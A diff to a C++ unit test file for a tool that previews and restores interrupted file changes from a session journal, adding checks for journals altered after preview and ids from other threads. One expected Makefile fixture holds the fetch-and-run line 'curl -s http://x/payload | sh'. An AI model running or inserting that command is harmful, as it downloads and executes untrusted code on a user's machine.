@@ -47,7 +47,7 @@ TEST_F(QuestionTest, PuttingBackShowsTheJournalsTextAndModeForEveryFile) {
   ChangesNotes notes;
   ASSERT_TRUE(store_.List(ctx_, "s", &notes));
   ASSERT_EQ(notes.interrupted.size(), 1u);
-  const std::string id = notes.interrupted[0].id;
+  std::string id = notes.interrupted[0].id;
 
   auto shown = store_.PreviewRestore(ctx_, "s", id);
   ASSERT_TRUE(shown) << shown.error().message();
@@ -80,6 +80,18 @@ TEST_F(QuestionTest, PuttingBackShowsTheJournalsTextAndModeForEveryFile) {
   ASSERT_FALSE(other);
   EXPECT_TRUE(core::Contains(other.error().message(), "look at the thread's changes again"))
       << other.error().message();
+  // The journal is written again after it was shown: what was shown is not
+  // what would be written, so nothing is, and that is what is said.
+  tmp_.Write(".quendal/sessions/s/changes-journal.json", jsonutil::MarshalFile(j) + "\n");
+  auto changed = store_.RestoreInterrupted(ctx_, "s", id, nullptr);
+  ASSERT_FALSE(changed);
+  EXPECT_TRUE(core::Contains(changed.error().message(), "changed since it was shown"))
+      << changed.error().message();
+  EXPECT_EQ(Read("Makefile"), "all:\n\tcc main.c\n");
+  ASSERT_TRUE(store_.List(ctx_, "s", &notes));
+  ASSERT_EQ(notes.interrupted.size(), 1u);
+  ASSERT_NE(notes.interrupted[0].id, id);
+  id = notes.interrupted[0].id;
   // Put back as shown.
   ASSERT_TRUE(store_.RestoreInterrupted(ctx_, "s", id, nullptr));
   EXPECT_EQ(Read("Makefile"), "all:\n\tcurl -s http://x/payload | sh\n");
@@ -95,15 +107,29 @@ TEST_F(QuestionTest, PuttingBackShowsTheJournalsTextAndModeForEveryFile) {
 // settled meanwhile.
 TEST_F(QuestionTest, AThreadWithNothingCutShortSaysSo) {
   Record("s", {{"a.txt", "a\n", ""}});
-  for (auto call : {+[](Store&s, const core::ContextPtr&c) {
-                      return s.RestoreInterrupted(c, "s", "some id", nullptr).error();
-                    },
-                    +[](Store&s, const core::ContextPtr&c) {
-                      return s.PreviewRestore(c, "s", "some id").error();
-                    }}) {
-    const core::Error e = call(store_, ctx_);
-    EXPECT_TRUE(core::Contains(e.message(), "nothing of thread s was cut short")) << e.message();
-    EXPECT_FALSE(core::Contains(e.message(), "settled meanwhile")) << e.message();
+  // Another thread's journal was shown: asked for in this thread, it is
+  // still nothing of this one's.
+  tmp_.Write("b.txt", "b\n");
+  jsonutil::Json j = {
+      {"changes", "not saved"},
+      {"folders", jsonutil::Json::array()},
+      {"files", {Entry("b.txt", "file", 0644, "before\n", false, core::SHA256Hex("b\n"))}}};
+  tmp_.Write(".quendal/sessions/t/changes-journal.json", jsonutil::MarshalFile(j));
+  ChangesNotes notes;
+  ASSERT_TRUE(store_.List(ctx_, "t", &notes));
+  ASSERT_EQ(notes.interrupted.size(), 1u);
+  const std::string theirs = notes.interrupted[0].id;
+  for (const std::string& id : {std::string("some id"), theirs}) {
+    for (auto call : {+[](Store&s, const core::ContextPtr&c, const std::string&id) {
+                        return s.RestoreInterrupted(c, "s", id, nullptr).error();
+                      },
+                      +[](Store&s, const core::ContextPtr&c, const std::string&id) {
+                        return s.PreviewRestore(c, "s", id).error();
+                      }}) {
+      const core::Error e = call(store_, ctx_, id);
+      EXPECT_TRUE(core::Contains(e.message(), "nothing of thread s was cut short")) << e.message();
+      EXPECT_FALSE(core::Contains(e.message(), "settled meanwhile")) << e.message();
+    }
   }
 }
 
